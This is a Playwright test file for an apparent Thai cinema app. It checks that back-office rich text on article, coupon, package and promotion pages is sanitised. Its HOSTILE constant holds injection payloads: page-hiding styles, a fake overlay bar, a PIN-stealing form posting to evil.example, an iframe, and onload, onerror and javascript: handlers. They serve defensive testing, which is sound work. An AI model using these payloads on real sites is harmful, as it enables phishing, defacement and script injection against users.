/*
 * Checks that markup in back office answers is drawn as contained content on the article, coupon,
 * package and promotion pages. Each test first routes the matching answers through poisonAnswers,
 * then opens the page and hands its rich-text box to expectContained. Links are checked last,
 * since following one leaves the box: three pages show the address inside the app, while the
 * promotion page opens a popup. The routes must be in place before the page asks for its data.
 */
import { expect, test, type Locator, type Page } from "./fixtures";
import { logIn, openApp, resetStandin } from "./helpers";
import { pinFeedDay } from "./now_showing_helpers";

// Every page that draws the back office's rich text, fed the stand-in's own answer with a hostile block
// added to its rich-text fields: nothing of it runs, takes the app over or is drawn as a form.
const MEMBER = { email: "somchai@example.com", password: "Somchai#2024" };
const SHOTS = "/tmp/shots/richtext";
const OFFER = "https://www.example.com/offer";
/**
 * Each entry tries a different way out of the box: page-wide styles, a fixed bar over the header,
 * a form, a frame, event handlers and script links. Whatever manages to run sets window.__hacked,
 * which the checks read back. The closing offer link is ordinary content that has to survive.
 */
const HOSTILE = [
  "<style>body { display: none !important; } header { background: red !important; }</style>",
  '<div data-hostile="overlay" style="position:fixed;top:0;left:0;width:100vw;height:160px;z-index:99999;background-color:red">FAKE BAR</div>',
  '<form action="https://evil.example/steal"><input name="pin" placeholder="PIN"><button>SEND PIN</button></form>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<svg onload="window.__hacked = \'svg\'"><circle r="4"></circle></svg>',
  '<img src="http://127.0.0.1:9/none.png" onerror="window.__hacked = \'img\'">',
  '<a href="javascript:window.__hacked = \'js\'">js link</a> <a href="data:text/html,<b>x</b>">data link</a>',
  "<p>&lt;script&gt;window.__hacked = 'entity'&lt;/script&gt;</p>",
  `<p><a href="${OFFER}">offer link</a></p>`,
].join("");

const RICH_KEYS = new Set(["content", "desc", "shortDesc", "description"]);

// Adds the hostile block to every rich-text field of an answer (texts, or texts by language).
function poison(value: unknown, key = ""): unknown {
  if (RICH_KEYS.has(key) && typeof value === "string") return value + HOSTILE;
  // Array items are visited without the key, so a bare string in a list stays unchanged even under
  // a rich-text key, while objects in the list are judged by their own keys.
  if (Array.isArray(value)) return value.map((v) => poison(v));
  if (typeof value === "object" && value !== null) {
    const out: Record<string, unknown> = {};
    for (const [k, v] of Object.entries(value)) {
      // Below a rich-text key that key is passed down in place of the inner one, so texts by
      // language are reached. For { desc: { th: "a" } } the inner call gets key "desc", and "a"
      // under "th" becomes "a" plus the block.
      out[k] =
        RICH_KEYS.has(key) && typeof v === "string" ? v + HOSTILE : poison(v, RICH_KEYS.has(key) ? key : k);
    }
    return out;
  }
  return value;
}

async function poisonAnswers(page: Page, pattern: string | RegExp): Promise<void> {
  await page.route(pattern, async (route) => {
    const response = await route.fetch();
    const body = poison(await response.json());
    await route.fulfill({ response, json: body });
  });
}

async function expectContained(page: Page, box: Locator): Promise<void> {
  // Waiting for the ordinary link first proves that the content has been drawn. The absence checks
  // that follow would also pass on a box that is still empty.
  await expect(box.getByText("offer link")).toBeVisible();
  await expect(
    box.locator("style, form, input, textarea, select, iframe, svg, script, object, embed"),
  ).toHaveCount(0);
  // The button's words must be gone too: a form that is merely unwrapped would leave them behind
  // as text.
  await expect(box.getByText("SEND PIN")).toHaveCount(0);
  // The encoded script is shown as the text it is.
  await expect(box.getByText("<script>window.__hacked = 'entity'</script>")).toBeVisible();
  await page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== "running"));
  // Everything is measured in one browser call, so all values describe the same moment.
  const report = await box.evaluate((root) => {
    const rect = root.getBoundingClientRect();
    const placed = Array.from(root.querySelectorAll("*")).filter((el) =>
      ["fixed", "absolute", "sticky"].includes(getComputedStyle(el).position),
    );
    // The data attribute may not survive on the page, so the block is then looked up by its text.
    // If neither lookup finds it, there is nothing to measure and overlayInside counts as true.
    const overlay =
      root.querySelector("[data-hostile]") ??
      Array.from(root.querySelectorAll("div")).find((d) => d.textContent === "FAKE BAR");
    const o = overlay?.getBoundingClientRect();
    // The bar of the page the box is on.
    let page: Element | null = root.parentElement;
    // Climbs to the nearest ancestor that contains a header, so that the bar of another mounted
    // page isn't measured by mistake. Here "page" is a DOM element, not the Playwright page.
    while (page && !page.querySelector("header")) page = page.parentElement;
    const header = page?.querySelector("header")?.getBoundingClientRect();
    // elementFromPoint returns the topmost element at the header's centre. If something covers the
    // bar, closest finds no header and headerOnTop turns false; the same happens when no header
    // was found at all.
    const onHeader = header
      ? document
          .elementFromPoint(header.left + header.width / 2, header.top + header.height / 2)
          ?.closest("header")
      : null;
    return {
      hacked: (window as { __hacked?: unknown }).__hacked ?? null,
      placed: placed.length,
      overlayInside: o ? o.left >= rect.left - 1 && o.right <= rect.right + 1 : true,
      headerOnTop: onHeader !== null && onHeader !== undefined,
      bodyShown: getComputedStyle(document.body).display !== "none",
    };
  });
  expect(report).toEqual({
    hacked: null,
    placed: 0,
    overlayInside: true,
    headerOnTop: true,
    bodyShown: true,
  });
}

// A tap on the link keeps the app where it is and shows the address in the in-app web page.
async function expectLinkInApp(page: Page, box: Locator): Promise<void> {
  // The address is kept to show that none of the three taps navigates the app itself. The two
  // script and data links are tapped first, while no web page screen is open, so one appearing can
  // only come from them.
  const before = page.url();
  await box.getByText("js link").tap();
  await box.getByText("data link").tap();
  await expect(page.getByTestId("web-view-screen")).toHaveCount(0);
  await box.getByText("offer link").tap();
  const web = page.getByTestId("web-view-screen");
  await expect(web).toBeVisible();
  await expect(web.getByTestId("web-view-frame")).toHaveAttribute("src", OFFER);
  expect(page.url()).toBe(before);
  // Read again after the taps, because a script link could run only once it is tapped.
  expect(await page.evaluate(() => (window as { __hacked?: unknown }).__hacked ?? null)).toBeNull();
}

async function signIn(page: Page): Promise<void> {
  await openApp(page);
  await logIn(page, MEMBER.email, MEMBER.password);
  await expect(page.getByTestId("member-header")).toBeVisible();
  // A loading overlay that is still up could catch the next tap, so signing in ends only when it
  // is gone.
  await expect(page.getByTestId("loading-overlay")).toHaveCount(0);
}

test.beforeEach(async ({ page }) => {
  await resetStandin(page);
  await page.setViewportSize({ width: 412, height: 915 });
  // The linked site, wherever it is opened.
  await page
    .context()
    .route(`${OFFER}*`, (route) => route.fulfill({ contentType: "text/html", body: "<p>offer</p>" }));
});

test("an article's rich text", async ({ page }) => {
  // Matches a single article's answer and leaves the lists alone: "article/15?x=1" fits, while
  // "article/tags" is stopped by the lookahead and "article?page=1" lacks the slash.
  await poisonAnswers(page, /\/backoffice\/api\/cms\/article\/(?!tags)[^/?]+(\?|$)/);
  await openApp(page);
  await page.evaluate(() => window.__appTestControls?.openPage("/article"));
  await page
    .getByTestId("article-grid")
    .getByRole("button", { name: /หนังกลางแปลงริมเจ้าพระยา/ })
    .tap();
  const box = page.getByTestId("article-detail-screen").locator("[data-part=rich-text]").first();
  await expectContained(page, box);
  await page.screenshot({ path: `${SHOTS}/article.png` });
  await expectLinkInApp(page, box);
});

test("a coupon's details", async ({ page }) => {
  await poisonAnswers(page, "**/promotion/coupon?**");
  await signIn(page);
  const row = page.getByTestId("account-settings").getByRole("button", { name: "คูปองของฉัน" });
  await row.scrollIntoViewIfNeeded();
  await row.tap();
  await page
    .getByTestId("my-coupon-screen")
    .locator('section[data-tab="TICKETS"] [data-part="coupon-card"]')
    .first()
    .tap();
  const detail = page.getByTestId("my-coupon-detail-screen");
  const box = detail.locator("[data-part=rich-text]").last();
  await expectContained(page, box);
  await page.screenshot({ path: `${SHOTS}/coupon.png` });
  await expectLinkInApp(page, box);
});

test("a package's description", async ({ page }) => {
  await poisonAnswers(page, "**/member/listpacksales");
  await signIn(page);
  await page.getByRole("button", { name: "แพ็กเกจและสิทธิพิเศษ", exact: true }).tap();
  await page
    .getByTestId("buy-package-screen")
    .getByRole("button", { name: /แพ็กดูหนัง 4 เรื่อง/ })
    .tap();
  const box = page.getByTestId("buy-package-detail").locator("[data-part=rich-text]").first();
  await expectContained(page, box);
  await page.screenshot({ path: `${SHOTS}/package.png` });
  await expectLinkInApp(page, box);
});

test("a promotion's content page: links go to the launcher, the app stays", async ({ page }) => {
  await pinFeedDay(page);
  await poisonAnswers(page, "**/cms/promotion?**");
  await poisonAnswers(page, "**/cms/homebanner?**");
  await openApp(page);
  const pager = page.locator(".suggest-section__pager");
  const frame = (await pager.boundingBox())!;
  // A raw touch takes page coordinates, so they are worked out from the pager's box: halfway
  // across and a quarter of the way down.
  await page.touchscreen.tap(frame.x + frame.width / 2, frame.y + frame.height / 4);
  const detail = page.getByTestId("cms-detail-screen");
  const box = detail.locator("[data-part=content-html]");
  await expectContained(page, box);
  await page.screenshot({ path: `${SHOTS}/cms.png` });
  const before = page.url();
  await box.getByText("js link").tap();
  // The wait starts before the tap and is awaited after it, otherwise a popup that opens quickly
  // could be missed. The popup belongs to the same browser context, so the route set in beforeEach
  // answers it as well.
  const popup = page.waitForEvent("popup");
  await box.getByText("offer link").tap();
  const opened = await popup;
  await opened.waitForLoadState();
  expect(opened.url()).toBe(OFFER);
  expect(page.url()).toBe(before);
  await expect(detail).toBeVisible();
});
